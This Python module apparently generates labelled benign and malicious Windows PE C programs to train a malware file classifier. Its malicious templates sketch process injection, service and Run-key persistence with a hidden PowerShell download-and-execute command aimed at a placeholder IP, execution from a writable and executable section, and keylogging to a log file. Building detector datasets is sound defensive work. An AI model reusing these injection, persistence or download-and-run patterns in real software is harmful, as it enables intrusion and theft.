"""Generated PE programs, linked by clang with lld and no platform SDK.

Each program has its own tiny entry point and calls only functions that a
generated import library declares, so nothing of the platform's headers or
libraries is needed. The malicious ones import what injection and persistence
use, keep code in a writable and executable section or carry a high-entropy
blob; the benign ones do ordinary work. Nothing here is ever run.

There are no Mach-O programs: linked this way against a stub libSystem, even
in many shapes, they taught the file model to flag ordinary Mach-O programs
or cost a script family its rate.
"""
import random

# Import library contents: dll name and the functions the programs call.
PE_IMPORTS = {
    "kernel32.dll": ["ExitProcess", "GetStdHandle", "WriteFile", "GetTickCount", "Sleep", "VirtualAllocEx",
                     "WriteProcessMemory", "CreateRemoteThread", "OpenProcess", "GetProcAddress", "LoadLibraryA",
                     "CreateFileA", "CloseHandle", "GetCommandLineA"],
    "advapi32.dll": ["CreateServiceA", "OpenSCManagerA", "RegSetValueExA", "RegOpenKeyExA", "RegCloseKey"],
    "user32.dll": ["SetWindowsHookExA", "GetAsyncKeyState", "GetForegroundWindow", "MessageBoxA"],
}
PE_PROTOTYPES = """typedef unsigned long DWORD; typedef void *HANDLE;
__declspec(dllimport) void ExitProcess(unsigned);
__declspec(dllimport) HANDLE GetStdHandle(DWORD);
__declspec(dllimport) int WriteFile(HANDLE, const void *, DWORD, DWORD *, void *);
__declspec(dllimport) DWORD GetTickCount(void);
__declspec(dllimport) void Sleep(DWORD);
__declspec(dllimport) void *VirtualAllocEx(HANDLE, void *, unsigned long long, DWORD, DWORD);
__declspec(dllimport) int WriteProcessMemory(HANDLE, void *, const void *, unsigned long long, void *);
__declspec(dllimport) HANDLE CreateRemoteThread(HANDLE, void *, unsigned long long, void *, void *, DWORD, DWORD *);
__declspec(dllimport) HANDLE OpenProcess(DWORD, int, DWORD);
__declspec(dllimport) void *GetProcAddress(void *, const char *);
__declspec(dllimport) void *LoadLibraryA(const char *);
__declspec(dllimport) HANDLE CreateFileA(const char *, DWORD, DWORD, void *, DWORD, DWORD, HANDLE);
__declspec(dllimport) int CloseHandle(HANDLE);
__declspec(dllimport) char *GetCommandLineA(void);
__declspec(dllimport) void *OpenSCManagerA(const char *, const char *, DWORD);
__declspec(dllimport) void *CreateServiceA(void *, const char *, const char *, DWORD, DWORD, DWORD, DWORD,
                                           const char *, const char *, DWORD *, const char *, const char *, const char *);
__declspec(dllimport) long RegOpenKeyExA(void *, const char *, DWORD, DWORD, void **);
__declspec(dllimport) long RegSetValueExA(void *, const char *, DWORD, DWORD, const void *, DWORD);
__declspec(dllimport) long RegCloseKey(void *);
__declspec(dllimport) void *SetWindowsHookExA(int, void *, void *, DWORD);
__declspec(dllimport) short GetAsyncKeyState(int);
__declspec(dllimport) void *GetForegroundWindow(void);
__declspec(dllimport) int MessageBoxA(void *, const char *, const char *, unsigned);
"""

# Malicious bodies; %(blob)s is a byte list, %(host)s a documentation address.
PE_MALICIOUS = [
    # injection into another process
    "unsigned char code[] = {%(blob)s};\n"
    "int mainCRTStartup(void) { if (GetTickCount() == 7) { HANDLE p = OpenProcess(0x1F0FFF, 0, 4);"
    " void *m = VirtualAllocEx(p, 0, sizeof code, 0x3000, 0x40); WriteProcessMemory(p, m, code, sizeof code, 0);"
    " CreateRemoteThread(p, 0, 0, m, 0, 0, 0); } ExitProcess(0); return 0; }\n",
    # service and Run-key persistence
    "const char *cmd = \"cmd.exe /c powershell -w hidden -c iex(iwr http://%(host)s/s)\";\n"
    "int mainCRTStartup(void) { if (GetTickCount() == 7) { void *k; void *m = OpenSCManagerA(0, 0, 2);"
    " CreateServiceA(m, \"WinUpd\", \"Windows Update Helper\", 0xF01FF, 0x10, 2, 0, cmd, 0, 0, 0, 0, 0);"
    " RegOpenKeyExA((void *)0x80000001, \"Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Run\", 0, 2, &k);"
    " RegSetValueExA(k, \"upd\", 0, 1, cmd, 60); RegCloseKey(k); } ExitProcess(0); return 0; }\n",
    # code kept in a writable and executable section, resolved at run time
    "__attribute__((section(\".xtext\"))) unsigned char stage[] = {%(blob)s};\n"
    "int mainCRTStartup(void) { if (GetTickCount() == 7) { void *h = LoadLibraryA(\"ntdll.dll\");"
    " GetProcAddress(h, \"NtUnmapViewOfSection\"); ((void (*)(void))stage)(); } ExitProcess(0); return 0; }\n",
    # key logger
    "char keys[256];\nint mainCRTStartup(void) { if (GetTickCount() == 7) { SetWindowsHookExA(13, 0, 0, 0);"
    " for (int i = 8; i < 256; i++) if (GetAsyncKeyState(i)) keys[i] = (char)(long)GetForegroundWindow();"
    " HANDLE f = CreateFileA(\"C:\\\\Users\\\\Public\\\\k.log\", 4, 0, 0, 4, 2, 0); WriteFile(f, keys, 256, 0, 0); }"
    " ExitProcess(0); return 0; }\n",
]
PE_BENIGN = [
    "static const char msg[] = \"%(word)s: listo\\r\\n\";\n"
    "int mainCRTStartup(void) { DWORD n; WriteFile(GetStdHandle((DWORD)-11), msg, sizeof msg - 1, &n, 0);"
    " ExitProcess(0); return 0; }\n",
    "static int v[] = {%(numbers)s};\n"
    "int mainCRTStartup(void) { int s = 0; for (unsigned i = 0; i < sizeof v / sizeof v[0]; i++) s += v[i];"
    " char out[16]; int k = 0; do { out[k++] = (char)('0' + s %% 10); s /= 10; } while (s && k < 15);"
    " DWORD n; WriteFile(GetStdHandle((DWORD)-11), out, k, &n, 0); ExitProcess(0); return 0; }\n",
    "int mainCRTStartup(void) { char *c = GetCommandLineA(); if (!c[0]) MessageBoxA(0, \"%(word)s\", \"Aviso\", 0);"
    " Sleep(10); ExitProcess(0); return 0; }\n",
]


def _values(r, high_entropy):
    word = "".join(r.choice("abcdefghijklmnopqrstuvwxyz") for _ in range(r.randint(4, 10)))
    blob_size = r.randint(2000, 12000) if high_entropy else r.randint(32, 200)
    return {"blob": ",".join(str(r.getrandbits(8)) for _ in range(blob_size)),
            "host": "%s.%d" % (r.choice(["192.0.2", "198.51.100", "203.0.113"]), r.randint(2, 250)),
            "word": word, "numbers": ",".join(str(r.randint(0, 999)) for _ in range(r.randint(3, 60)))}


def programs(seed, count):
    """(name, C source, label) of generated PE programs, in a fixed order."""
    r = random.Random(seed + 2)
    out = []
    for i in range(count):
        label = i % 2 == 0
        templates = PE_MALICIOUS if label else PE_BENIGN
        template = templates[(i // 2) % len(templates)]
        source = PE_PROTOTYPES + template % _values(r, high_entropy=label and r.random() < 0.5)
        out.append(("%s%03d" % ("mal" if label else "ok", i), source, int(label)))
    return out
